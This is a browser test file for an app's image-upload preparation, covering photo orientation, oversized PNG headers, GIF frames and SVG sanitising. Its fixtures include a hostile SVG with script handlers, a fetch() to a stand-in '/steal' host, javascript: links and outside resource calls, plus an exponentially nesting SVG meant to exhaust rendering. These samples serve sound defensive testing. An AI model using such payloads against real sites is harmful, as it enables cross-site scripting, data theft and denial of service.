// The page's preparation of My images in Debian's Chromium, on the shell's own page, with test images made here.
import { execFileSync } from "node:child_process";
import { createHash } from "node:crypto";
import { mkdtempSync, readFileSync, rmSync, writeFileSync } from "node:fs";
import { tmpdir } from "node:os";
import path from "node:path";
import { fileURLToPath } from "node:url";
import type { Browser, Page } from "playwright-core";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { launchChromium } from "./support/browser";
import { addOriginScript, pageScript } from "./support/page-script";
import { NO_SERVICE, startShell, type RunningShell } from "./support/shell";

interface Prepared {
  ok: boolean;
  code?: string;
  detail?: string;
  asset?: { id: string; name: string; kind: string; width: number; height: number; mime: string; bytes: number };
  notes?: string[];
  file?: { type: string; sha256: string; head: number[]; text: string | null };
  preview?: { type: string; width: number; height: number };
  thumb?: { type: string; width: number; height: number };
}

/** A 4000 x 3000 JPEG from cjpeg, marked with EXIF orientation 6 by exiftool. */
function orientedJpeg(folder: string): string {
  const [width, height] = [4000, 3000];
  const header = Buffer.from(`P6\n${width} ${height}\n255\n`);
  const pixels = Buffer.alloc(width * height * 3);
  for (let y = 0; y < height; y++) {
    for (let x = 0; x < width; x++) {
      const at = (y * width + x) * 3;
      pixels[at] = x < width / 2 ? 220 : 30;
      pixels[at + 1] = y < height / 2 ? 200 : 40;
      pixels[at + 2] = (x + y) % 256;
    }
  }
  const ppm = path.join(folder, "source.ppm");
  writeFileSync(ppm, Buffer.concat([header, pixels]));
  const jpeg = path.join(folder, "orientation-6-4000x3000.jpg");
  execFileSync("cjpeg", ["-quality", "90", "-outfile", jpeg, ppm]);
  execFileSync("exiftool", ["-q", "-overwrite_original", "-n", "-Orientation=6", jpeg]);
  return jpeg;
}

const be32 = (n: number) => {
  const bytes = Buffer.alloc(4);
  bytes.writeUInt32BE(n);
  return bytes;
};

/** A PNG whose header claims 10,000 x 9,000 pixels, followed by a few bytes of nothing. */
function claimedPng(): Buffer {
  const ihdr = Buffer.concat([be32(10_000), be32(9_000), Buffer.from([8, 2, 0, 0, 0])]);
  const chunk = (type: string, data: Buffer) => Buffer.concat([be32(data.length), Buffer.from(type), data, be32(0)]);
  return Buffer.concat([
    Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a]),
    chunk("IHDR", ihdr),
    chunk("IDAT", Buffer.from([0x78, 0x9c, 0x01, 0x00, 0x00])),
  ]);
}

/** Two 1 x 1 frames, red then blue, each after a graphic control extension. */
function twoFrameGif(): Buffer {
  const frame = (index: number) => [
    ...[0x21, 0xf9, 4, 0, 50, 0, 0, 0],
    ...[0x2c, 0, 0, 0, 0, 1, 0, 1, 0, 0],
    ...[2, 2, index === 0 ? 0x44 : 0x4c, 0x01, 0],
  ];
  return Buffer.from([
    ...Buffer.from("GIF89a"),
    ...[1, 0, 1, 0, 0x81, 0, 0],
    ...[255, 0, 0, 0, 0, 255, 0, 0, 0, 0, 0, 0],
    ...frame(0),
    ...frame(1),
    0x3b,
  ]);
}

const HOSTILE_SVG = `<?xml version="1.0"?>
<svg xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink" width="40" height="20" onload="alert(1)">
  <script>fetch("http://198.51.100.7/steal")</script>
  <style>@import url(http://198.51.100.7/a.css); rect { fill: url(http://198.51.100.7/p.svg#x) }</style>
  <foreignObject width="10" height="10"><div xmlns="http://www.w3.org/1999/xhtml">hi</div></foreignObject>
  <a xlink:href="javascript:alert(2)"><rect width="40" height="20" fill="#36c" onclick="alert(3)"/></a>
  <image href="http://198.51.100.7/pixel.png" width="5" height="5"/>
  <rect width="5" height="5" style="fill: url('http://198.51.100.7/q')"/>
</svg>`;

/** Each level draws the one below ten times: ten levels ask for ten billion elements. */
function multiplyingSvg(): string {
  const levels = ['<g id="l0"><rect width="1" height="1"/></g>'];
  for (let level = 1; level <= 10; level++) {
    const uses = Array.from({ length: 10 }, () => `<use href="#l${level - 1}"/>`).join("");
    levels.push(`<g id="l${level}">${uses}</g>`);
  }
  return `<svg xmlns="http://www.w3.org/2000/svg" width="10" height="10"><defs>${levels.join("")}</defs><use href="#l10"/></svg>`;
}

describe("My images prepared in the shell's page", () => {
  let shell: RunningShell;
  let browser: Browser;
  let page: Page;
  let folder = "";
  let jpeg = "";
  const foreign: string[] = [];

  beforeAll(async () => {
    folder = mkdtempSync(path.join(tmpdir(), "qmr-personal-images-"));
    jpeg = orientedJpeg(folder);
    writeFileSync(path.join(folder, "claims-10000x9000.png"), claimedPng());
    writeFileSync(path.join(folder, "two-frames.gif"), twoFrameGif());
    writeFileSync(
      path.join(folder, "logo-64x32.svg"),
      '<svg xmlns="http://www.w3.org/2000/svg" viewBox="0 0 64 32"><circle cx="32" cy="16" r="12"/></svg>',
    );
    writeFileSync(path.join(folder, "hostile.svg"), HOSTILE_SVG);
    writeFileSync(path.join(folder, "multiplying.svg"), multiplyingSvg());

    shell = await startShell({ env: { QUILMORA_API_BASE: NO_SERVICE } });
    browser = await launchChromium();
    const context = await browser.newContext();
    const origin = shell.origin;
    context.on("request", (request) => {
      const url = request.url();
      if (!url.startsWith(origin) && !url.startsWith("blob:") && !url.startsWith("data:")) foreign.push(url);
    });
    await context.route("**/*", (route) =>
      route.request().url().startsWith(origin) ? route.continue() : route.abort("blockedbyclient"),
    );
    page = await context.newPage();
    await page.route(`${origin}/__fixture/*`, (route) => {
      const name = decodeURIComponent(new URL(route.request().url()).pathname.slice("/__fixture/".length));
      return route.fulfill({ body: readFileSync(path.join(folder, name)), contentType: "application/octet-stream" });
    });
    const script = await pageScript(fileURLToPath(new URL("./support/personal-images-page.ts", import.meta.url)));
    // The shell's own page, under its own security policy: the adapter is loaded as a script of the origin.
    await page.goto(shell.address);
    await addOriginScript(page, origin, "/__personal/page.js", script);
  }, 120_000);

  afterAll(async () => {
    await browser?.close();
    if (shell) expect(await shell.stop(), shell.output()).toBe(0);
    if (folder) rmSync(folder, { recursive: true, force: true });
  });

  const prepare = (name: string, type: string): Promise<Prepared> =>
    page.evaluate(
      ([name, type]) =>
        (window as unknown as { qmrPersonal: { prepare(n: string, t: string): Promise<unknown> } }).qmrPersonal.prepare(
          name!,
          type!,
        ),
      [name, type],
    ) as Promise<Prepared>;

  it("enlarges a 64 x 32 SVG's preview to 1600 x 800 and makes a 320 x 160 thumbnail", async () => {
    const logo = await prepare("logo-64x32.svg", "image/svg+xml");
    expect(logo).toMatchObject({ ok: true, asset: { kind: "svg", width: 64, height: 32, mime: "image/svg+xml" } });
    expect(logo.preview).toEqual({ type: "image/png", width: 1600, height: 800 });
    expect(logo.thumb).toEqual({ type: "image/png", width: 320, height: 160 });
    expect(logo.asset!.id).toBe(createHash("sha256").update(logo.file!.text!).digest("hex"));
  });

  it("keeps a turned JPEG's bytes, names it by sha256sum and previews it upright", async () => {
    const photo = await prepare(path.basename(jpeg), "image/jpeg");
    const digest = execFileSync("sha256sum", [jpeg], { encoding: "utf8" }).slice(0, 64);
    expect(photo).toMatchObject({
      ok: true,
      asset: {
        id: digest,
        kind: "raster",
        width: 3000,
        height: 4000,
        mime: "image/jpeg",
        bytes: readFileSync(jpeg).length,
      },
      notes: [],
      file: { type: "image/jpeg", sha256: digest },
    });
    expect(photo.preview).toEqual({ type: "image/jpeg", width: 1200, height: 1600 });
    expect(photo.thumb).toEqual({ type: "image/jpeg", width: 240, height: 320 });
  }, 120_000);

  it("refuses a PNG whose header claims 10,000 x 9,000 pixels before decoding it", async () => {
    expect(await prepare("claims-10000x9000.png", "image/png")).toEqual({
      ok: false,
      code: "QMR-209",
      detail: "claims-10000x9000.png: 10000 × 9000 px (90 triệu điểm ảnh > 80 triệu)",
    });
  });

  it("stores a two-frame GIF as a PNG of its first frame with the note animation", async () => {
    const gif = await prepare("two-frames.gif", "image/gif");
    expect(gif).toMatchObject({
      ok: true,
      asset: { kind: "raster", width: 1, height: 1, mime: "image/png" },
      notes: ["animation"],
      file: { type: "image/png", head: [0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a] },
    });
  });

  it("stores a hostile SVG without script, handler or outside link, and fetches nothing", async () => {
    const hostile = await prepare("hostile.svg", "image/svg+xml");
    expect(hostile.ok).toBe(true);
    const text = hostile.file!.text!;
    expect(text).toContain("<rect");
    for (const banned of ["<script", "onload", "onclick", "foreignObject", "javascript:", "@import", "198.51.100.7"]) {
      expect(text).not.toContain(banned);
    }
    expect(hostile.preview).toMatchObject({ width: 1600, height: 800 });
    expect(foreign).toEqual([]);
  });

  it("refuses an SVG whose uses multiply", async () => {
    const result = await prepare("multiplying.svg", "image/svg+xml");
    expect(result).toEqual({
      ok: false,
      code: "QMR-209",
      detail: "multiplying.svg: SVG vẽ quá nhiều phần tử (use lồng nhau)",
    });
  });
});
